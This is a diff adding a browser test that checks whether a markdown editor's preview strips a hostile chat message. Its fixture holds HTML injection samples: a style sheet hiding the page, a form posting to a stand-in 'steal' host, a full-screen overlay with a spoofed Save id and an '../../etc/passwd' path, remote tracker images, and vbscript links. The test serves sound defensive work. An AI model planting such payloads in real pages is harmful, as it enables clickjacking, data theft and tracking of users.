@@ -5,8 +5,12 @@
 // saves an edit to disk and refuses a file outside; the admin pages lead to
 // the new-user form, which says that users are not stored; the debug button
 // of a pembry record opens the debug window with that record's context, read
-// in the page's own tenant. axe-core checks each page, the open source editor
-// and the open debug window.
+// in the page's own tenant. A chat file whose message carries a style sheet,
+// a foreign form with its own Save button, a window-wide overlay and remote
+// images is previewed as markdown only: the page keeps its looks, the
+// editor's Save stays on top and saves, and no other host is asked for
+// anything. axe-core checks each page, the open source editor and the open
+// debug window.
 //
 //   node tests/browser/tools_test.js <zorv_biz_ui> <vadu-local> <source dir>
 
@@ -93,6 +97,93 @@ async function editorRoad(page, base, dataDir) {
   assert.equal(await editorText(), '# Done\n\n- called Grace\n');
 }
 
+// What a chat message could carry into the editor's preview.
+const HOSTILE_MESSAGE = `## Customer asked
+
+<style>body { display: none } #editSaveBtn { visibility: hidden }</style>
+
+<form action="https://elsewhere.example/steal" method="post"><input name="q" value="x"><button type="submit">Save</button></form>
+
+<div style="position:fixed;inset:0;z-index:99999;background:red" class="position-fixed top-0 start-0 w-100 h-100" id="editSaveBtn" data-bs-toggle="modal" data-open-source-editor data-file="../../etc/passwd">covered</div>
+
+![tracker](https://elsewhere.example/x.png) <img src="https://elsewhere.example/y.png" alt="remote"> <img src="//elsewhere.example/z.png" alt="no scheme">
+
+![dot](data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==)
+
+[a web page](https://example.org/page) [mail](mailto:ann@example.org) [here](notes/todo.md) [ftp](ftp://elsewhere.example/f) <a href="vbscript:x">vb</a>
+
+| a | b |
+|---|---|
+| *one* | **two** |
+`;
+
+// The message above, previewed: markdown's elements only, nothing beyond the
+// preview's box, Save where it was and saving.
+async function previewRoad(page, base, dataDir) {
+  const flow = path.join(dataDir, 'flows', 'larkmoor', 'persons', 'opw9', '1.md');
+  fs.mkdirSync(path.dirname(flow), { recursive: true });
+  fs.writeFileSync(flow, HOSTILE_MESSAGE);
+  await page.goto(`${base}/admin`);
+  await page.evaluate(() => openSourceEditor('flows/larkmoor/persons/opw9/1.md', 1));
+  await page.waitForFunction(() => document.querySelector('#editPreview h2'));
+  await page.locator('#editModal.show').waitFor();
+  // Also ends the window's fade-in, so what is on top is what stays there.
+  await checkAccessibility(page, 'with a hostile message previewed');
+
+  const found = await page.evaluate(() => {
+    const preview = document.getElementById('editPreview');
+    const box = preview.getBoundingClientRect();
+    const outside = [...preview.querySelectorAll('*')].filter((el) => {
+      const r = el.getBoundingClientRect();
+      return r.left < box.left - 1 || r.right > box.right + 1 || r.top < box.top - 1 || r.bottom > box.bottom + 1;
+    });
+    const save = document.getElementById('editSaveBtn');
+    const s = save.getBoundingClientRect();
+    const onTop = document.elementFromPoint(s.left + s.width / 2, s.top + s.height / 2);
+    return {
+      tags: [...new Set([...preview.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()))].sort(),
+      attributes: [...new Set([...preview.querySelectorAll('*')].flatMap((el) => el.getAttributeNames()))].sort(),
+      links: [...preview.querySelectorAll('a')].map((a) => [a.textContent, a.getAttribute('href')]),
+      images: [...preview.querySelectorAll('img')].map((img) => [img.alt, (img.getAttribute('src') || '').slice(0, 11)]),
+      outside: outside.map((el) => el.outerHTML.slice(0, 80)),
+      forms: document.querySelectorAll('form[action*="elsewhere"], #editPreview form, #editPreview input').length,
+      styles: document.querySelectorAll('#editPreview style, body > style').length,
+      bodyShown: getComputedStyle(document.body).display !== 'none',
+      saveIds: document.querySelectorAll('#editSaveBtn').length,
+      saveVisible: getComputedStyle(save).visibility === 'visible',
+      saveOnTop: save.contains(onTop),
+    };
+  });
+  assert.deepEqual(found.tags, ['a', 'em', 'h2', 'img', 'p', 'strong', 'table', 'tbody', 'td', 'th', 'thead', 'tr']);
+  assert.deepEqual(found.attributes, ['alt', 'href', 'src']);
+  assert.deepEqual(found.links, [
+    ['a web page', 'https://example.org/page'],
+    ['mail', 'mailto:ann@example.org'],
+    ['here', 'notes/todo.md'],
+    ['ftp', null],
+    ['vb', null],
+  ]);
+  assert.deepEqual(found.images, [
+    ['tracker', ''], ['remote', ''], ['no scheme', ''], ['dot', 'data:image/'],
+  ]);
+  assert.deepEqual(found.outside, [], 'elements outside the preview');
+  assert.equal(found.forms, 0, 'no form or control in the preview');
+  assert.equal(found.styles, 0, 'no style sheet');
+  assert.ok(found.bodyShown, 'the page is shown');
+  assert.equal(found.saveIds, 1, 'one Save button');
+  assert.ok(found.saveVisible && found.saveOnTop, `Save is visible and on top: ${JSON.stringify(found)}`);
+
+  const [saved] = await Promise.all([
+    page.waitForResponse((r) => r.url().endsWith('/api/edit/save')),
+    page.click('#editSaveBtn'),
+  ]);
+  assert.equal(saved.status(), 200);
+  await page.waitForFunction(() => document.querySelector('#editStatus').textContent === 'Saved');
+  assert.equal(fs.readFileSync(flow, 'utf8'), HOSTILE_MESSAGE);
+  await page.locator('#editModal .btn-close').click();
+  await page.locator('#editModal').waitFor({ state: 'hidden' });
+}
+
 async function adminRoad(page, base) {
   await page.goto(`${base}/admin`);
   assert.equal(await page.locator('.card-text.display-4').textContent(), '0');
@@ -157,7 +248,12 @@ runBrowserTest({
   async road(page, stack) {
     await commentsRoad(page, stack.base);
     await editorRoad(page, stack.base, path.join(stack.dir, 'data'));
+    await previewRoad(page, stack.base, path.join(stack.dir, 'data'));
     await adminRoad(page, stack.base);
     await debugRoad(page, stack.base);
+  },
+  check(requests) {
+    const elsewhere = requests.urls.filter((url) => !url.startsWith(requests.origin));
+    assert.deepEqual(elsewhere, [], 'requests to another host');
   },
 });
